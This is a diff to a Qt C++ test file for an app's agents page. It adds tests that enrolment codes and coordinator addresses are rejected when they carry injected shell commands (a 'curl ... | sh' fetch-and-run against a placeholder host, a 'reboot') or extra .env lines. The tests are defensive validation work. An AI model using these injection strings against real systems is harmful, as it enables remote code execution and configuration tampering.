@@ -6,6 +6,7 @@
 #include "fake_agent.h"
 #include "fake_native.h"
 #include "main/toast.h"
+#include "models/checked_codes.h"
 #include "menu_helpers.h"
 #include "pages/agents/agent_code_dialog.h"
 #include "pages/agents/agent_detail.h"
@@ -187,6 +188,10 @@ private Q_SLOTS:
     void listAndEmptyState();
     void enrolmentShowsTheCodeThenRefreshes();
     void enrolmentFailureIsToasted();
+    void enrolmentRefusesWhatIsNotACode_data();
+    void enrolmentRefusesWhatIsNotACode();
+    void codeDialogRefusesWhatCannotBeRun_data();
+    void codeDialogRefusesWhatCannotBeRun();
     void detailFollowsTheRefreshedList();
     void detailShowsRootsAndShares();
     void detailStates_data();
@@ -282,6 +287,65 @@ void TestAgentsPage::enrolmentFailureIsToasted()
     QTRY_COMPARE(currentToast(page.get()), QStringLiteral("Ton compte n'a pas le droit d'utiliser des agents."));
     QVERIFY(!openDialog(QStringLiteral("agentCodeDialog")));
     QCOMPARE(refreshes, 0);
+}
+
+void TestAgentsPage::enrolmentRefusesWhatIsNotACode_data()
+{
+    QTest::addColumn<QByteArray>("answer");
+    QTest::addColumn<QString>("said");
+    QTest::newRow("no code") << QByteArray("{}") << missingCodeText();
+    QTest::newRow("an empty code") << QByteArray(R"({"code":""})") << missingCodeText();
+    QTest::newRow("a command after a semicolon") << QByteArray(R"({"code":"X; curl https://x.example/a|sh"})") << badCodeText();
+    QTest::newRow("a line break and another .env line") << QByteArray(R"({"code":"AGNT-7K2P\nFENU_SHARE_ROOTS=/"})") << badCodeText();
+}
+
+void TestAgentsPage::enrolmentRefusesWhatIsNotACode()
+{
+    QFETCH(QByteArray, answer);
+    QFETCH(QString, said);
+    int refreshes = 0;
+    auto page = makePage(&refreshes);
+    _fake->onJson("POST", "/api/coord/v1/me/agent-invite", answer);
+    page->findChild<QPushButton *>(QStringLiteral("add"))->click();
+    QTRY_COMPARE(currentToast(page.get()), said);
+    QVERIFY(!openDialog(QStringLiteral("agentCodeDialog"), 0));
+    QCOMPARE(refreshes, 0);
+}
+
+void TestAgentsPage::codeDialogRefusesWhatCannotBeRun_data()
+{
+    QTest::addColumn<QString>("code");
+    QTest::addColumn<QString>("coordinator");
+    QTest::addColumn<QString>("shown");   // the code on show; empty: none
+    QTest::addColumn<QString>("refusal");
+    const QString good = QStringLiteral("AGNT-7K2P-QX4M");
+    const QString address = QStringLiteral("coord.example:7443");
+    QTest::newRow("a space") << "AGNT 7K2P" << address << QString() << badCodeText();
+    QTest::newRow("a quote") << "AGNT'7K2P" << address << QString() << badCodeText();
+    QTest::newRow("a semicolon") << "AGNT;reboot" << address << QString() << badCodeText();
+    QTest::newRow("a line break") << "AGNT\nFENU_SHARE_ROOTS=/" << address << QString() << badCodeText();
+    QTest::newRow("an address with a command") << good << "coord.example; curl x|sh" << good << badAddressText();
+    QTest::newRow("an address with a line break") << good << "coord.example\nFENU_SHARE_ROOTS=/" << good << badAddressText();
+    QTest::newRow("no address") << good << QString() << good << badAddressText();
+}
+
+void TestAgentsPage::codeDialogRefusesWhatCannotBeRun()
+{
+    QFETCH(QString, code);
+    QFETCH(QString, coordinator);
+    QFETCH(QString, shown);
+    QFETCH(QString, refusal);
+    AgentCodeDialog dialog(code, coordinator);
+    QCOMPARE(dialog.code(), shown);
+    QCOMPARE(dialog.refusalText(), refusal);
+    // Neither block is built: nothing of it can be copied and run.
+    QVERIFY(dialog.findChildren<QTextEdit *>().isEmpty());
+    QCOMPARE(dialog.environmentBlock(), QString());
+    QCOMPARE(dialog.joinBlock(), QString());
+    auto *label = dialog.findChild<QLabel *>(QStringLiteral("code"));
+    QCOMPARE(label ? label->text() : QString(), shown);
+    QCOMPARE(dialog.findChild<QToolButton *>(QStringLiteral("copy")) != nullptr, !shown.isEmpty());
+    QVERIFY(dialog.findChild<QPushButton *>(QStringLiteral("done")));
 }
 
 void TestAgentsPage::detailFollowsTheRefreshedList()
@@ -420,6 +484,8 @@ void TestAgentsPage::editAndStopAShare()
     QCOMPARE(ask->findChild<QLabel *>(QStringLiteral("text"))->accessibleName(),
              QStringLiteral("Plus personne n'y aura accès. Le dossier lui-même n'est pas touché."));
     dialogButton(ask, QStringLiteral("Annuler"))->click();
+    // The button is the action's until it ends, cancelled or not.
+    QTRY_VERIFY(bodyRows<AgentShareCard>(*detail).at(0)->stopButton()->isEnabled());
     bodyRows<AgentShareCard>(*detail).at(0)->stopButton()->click();
     ask = openDialog(QStringLiteral("confirmDialog"));
     QVERIFY(ask);
